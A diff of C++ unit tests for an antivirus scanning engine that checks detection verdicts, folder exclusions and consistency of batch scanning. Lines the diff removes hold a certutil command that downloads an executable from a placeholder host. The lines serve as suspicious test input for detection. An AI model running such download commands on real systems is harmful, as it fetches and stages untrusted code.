@@ -1,14 +1,16 @@
 #include "engine/scan_file.h"
 
+#include <fcntl.h>
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 #include "db/database.h"
-#include "eicar.h"
 #include "engine/ai.h"
 #include "engine/cache.h"
 #include "engine/yara.h"
+#include "harmful_files.h"
 #include "private_folder.h"
 #include "program_fixture.h"
 #include "zip_fixture.h"
@@ -34,7 +36,6 @@ class ScanFile : public testing::Test {
 };
 
 TEST_F(ScanFile, TheFirstExaminerThatFindsSomethingIsBelieved) {
-  const std::string download = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
   const std::string plain(8192, 'a');
   const ProgramFixture packed{{{"a", plain, 0xe0000020}, {"b", plain}}, {}, 0x20000};
   const struct {
@@ -43,8 +44,8 @@ TEST_F(ScanFile, TheFirstExaminerThatFindsSomethingIsBelieved) {
     const char *name, *severity, *type, *verdict;
   } cases[] = {
       {"test.bat", eicar(), "Malware.Known.Signature", "critical", "Malware", "malicious"},
-      {"run.bat", download, "YARA.Suspicious.Batch.Download", "medium", "Suspicious", "suspicious"},
-      {"run.zip", zip_fixture({{"run.bat", download}}), "YARA.Suspicious.Batch.Download", "medium",
+      {"run.bat", kSuspiciousScript, "YARA.Suspicious.Batch.Download", "medium", "Suspicious", "suspicious"},
+      {"run.zip", zip_fixture({{"run.bat", kSuspiciousScript}}), "YARA.Suspicious.Batch.Download", "medium",
        "Suspicious", "suspicious"},
       {"tool.exe", packed.bytes(), "Heuristic.Packed.Suspicious", "medium", "Heuristic", "suspicious"},
   };
@@ -73,6 +74,32 @@ TEST_F(ScanFile, AThreatIsAsOldAsTheLookAtItsFile) {
       << "or it seems found after it was quarantined";
 }
 
+TEST_F(ScanFile, ManyFilesAtOnceAreWhatEachIsAlone) {
+  std::vector<engine::ScannedFile> files;
+  for (int i = 0; i < 120; ++i) {
+    const std::string name = std::to_string(i);
+    const std::string plain(static_cast<std::size_t>(i * i * 20), static_cast<char>('a' + i % 26));
+    if (i % 10 == 1) files.push_back({write(name + ".com", eicar()), {}});
+    else if (i % 10 == 2) files.push_back({write(name + ".zip", zip_fixture({{"a.com", eicar()}})), {}});
+    else if (i % 10 == 3) files.push_back({folder_.path() / "gone", {}});
+    else files.push_back({write(name, plain), {}});
+    // The disk must fetch every second one, which then waits for others.
+    if (const auto file = files::open_regular(files.back().path); i % 2 == 0 && file.ok()) {
+      ::fsync(file->number());
+      ::posix_fadvise(file->number(), 0, 0, POSIX_FADV_DONTNEED);
+    }
+  }
+  engine::scan_files(files, examiners_, [](std::size_t) {});
+  for (const auto& [path, together] : files) {
+    const FileScanResult alone = scan(path);
+    EXPECT_EQ(together.hashes, alone.hashes) << path;
+    EXPECT_EQ(together.verdict, alone.verdict) << path;
+    EXPECT_EQ(together.threat ? together.threat->path : "", alone.threat ? path.native() : "") << path;
+    EXPECT_EQ(together.not_checked, alone.not_checked) << path;
+    EXPECT_EQ(together.fully_examined, alone.fully_examined) << path;
+  }
+}
+
 TEST_F(ScanFile, NeverWaitsNorReadsWithoutEnd) {
   const auto pipe = folder_.path() / "pipe";
   ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
@@ -97,7 +124,7 @@ TEST_F(ScanFile, WhatThePersonTrustsIsClean) {
   EXPECT_FALSE(scan(file).hashes);
 
   std::filesystem::create_directory(folder_.path() / "mine");
-  const auto below = write("mine/run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  const auto below = write("mine/run.bat", kSuspiciousScript);
   EXPECT_TRUE(scan(below).threat);
   store_->exclude_folder((folder_.path() / "mine").native()).value();
   EXPECT_FALSE(scan(below).threat);
